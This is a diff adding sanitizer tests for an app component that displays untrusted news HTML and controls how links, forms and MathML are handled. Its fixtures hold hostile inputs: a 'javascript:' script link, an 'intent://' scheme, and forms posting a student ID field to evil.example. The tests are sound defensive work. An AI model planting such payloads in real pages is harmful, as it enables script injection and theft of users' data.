@@ -71,6 +71,90 @@ describe('HtmlView with hostile news HTML', () => {
     expect(linkOpener.opened).toEqual(['https://kavro.test/a', 'mailto:tu@kavro.test', 'tel:+62215550142']);
   });
 
+  // Every element of a body that can carry a link, tapped where a finger lands on it: a picture
+  // map's tap lands on its area, an SVG link's on the shape inside it.
+  const linkElements: [string, (href: string) => string, string][] = [
+    ['a', (href) => `<a href="${href}">tautan</a>`, 'a'],
+    [
+      'a picture map area',
+      (href) =>
+        `<img src="/denah.png" usemap="#denah" alt="Denah sekolah" width="200" height="100">` +
+        `<map name="denah"><area shape="rect" coords="0,0,100,100" href="${href}" alt="Aula"></map>`,
+      'area',
+    ],
+    ['an SVG a with href', (href) => `<svg><a href="${href}"><text y="20">tautan</text></a></svg>`, 'text'],
+    [
+      'an SVG a with xlink:href',
+      (href) => `<svg><a xlink:href="${href}"><text y="20">tautan</text></a></svg>`,
+      'text',
+    ],
+  ];
+  const targets: [string, string, { opened: string[]; scrolled: string[] }][] = [
+    ['an outside link', 'https://kavro.test/denah', { opened: ['https://kavro.test/denah'], scrolled: [] }],
+    ['a mail link', 'mailto:tu@kavro.test', { opened: ['mailto:tu@kavro.test'], scrolled: [] }],
+    ['an anchor', '#aula', { opened: [], scrolled: ['aula'] }],
+    ['a relative link', '/profile', { opened: [], scrolled: [] }],
+    ['a link to the app itself', `${window.location.origin}/profile`, { opened: [], scrolled: [] }],
+    ['a scheme the opener refuses', 'intent://scan/#Intent;scheme=zxing;end', { opened: [], scrolled: [] }],
+    ['a script link', 'javascript:window.__xss=20', { opened: [], scrolled: [] }],
+  ];
+  describe.each(linkElements)('%s', (_element, markup, tapped) => {
+    it.each(targets)(
+      'with %s follows the rule of every link, and the tab stays',
+      (_target, href, expected) => {
+        const scrolled: string[] = [];
+        Element.prototype.scrollIntoView = function (this: Element) {
+          scrolled.push(this.id);
+        };
+        const { root, linkOpener } = show(`${markup(href)}<h3 id="aula">Aula</h3>`);
+        const target = root.querySelector(tapped);
+        expect(target, tapped).not.toBeNull();
+        // false: the browser's own following of the link was prevented.
+        expect(fireEvent.click(target!)).toBe(false);
+        expect(linkOpener.opened).toEqual(expected.opened);
+        expect(scrolled).toEqual(expected.scrolled);
+      },
+    );
+  });
+
+  it('takes the plain href of an SVG link over its older xlink:href, as the browser does', () => {
+    const { root, linkOpener } = show(
+      '<svg><a href="https://kavro.test/baru" xlink:href="https://kavro.test/lama"><text>t</text></a></svg>',
+    );
+    fireEvent.click(root.querySelector('text')!);
+    expect(linkOpener.opened).toEqual(['https://kavro.test/baru']);
+  });
+
+  it('leaves no form that a tap could send, to any address', () => {
+    const submitted: string[] = [];
+    const { root, linkOpener } = show(
+      '<form id="daftar" action="https://evil.example/kirim" method="post"><label>NISN <input name="nisn"></label>' +
+        '<button type="submit">Kirim</button></form>' +
+        '<button form="daftar" formaction="https://evil.example/lain">Kirim lagi</button>' +
+        '<input type="image" form="daftar" formaction="https://evil.example/gambar" src="/x.png" alt="Gambar">' +
+        '<form action="/profile"><input type="submit" value="Di sini"></form>',
+    );
+    root.addEventListener(
+      'submit',
+      (event) => submitted.push((event.target as HTMLFormElement).action),
+      true,
+    );
+    for (const element of root.querySelectorAll('*')) fireEvent.click(element);
+    expect(root.querySelector('form, input, button, select, textarea, [action], [formaction]')).toBeNull();
+    expect(submitted).toEqual([]);
+    expect(linkOpener.opened).toEqual([]);
+    // The words stay, as text.
+    expect(root.textContent).toContain('Kirim');
+  });
+
+  it('keeps formulas but not the links some browsers make of their href', () => {
+    const { root } = show(
+      '<math href="https://evil.example/m"><mrow href="https://evil.example/r"><mi>x</mi><mo>=</mo><mn>2</mn></mrow></math>',
+    );
+    expect(root.querySelector('mi')?.textContent).toBe('x');
+    expect(root.querySelectorAll('[href]')).toHaveLength(0);
+  });
+
   it('scrolls to an anchor in place instead of leaving the screen', () => {
     const scrolled: string[] = [];
     Element.prototype.scrollIntoView = function (this: Element) {
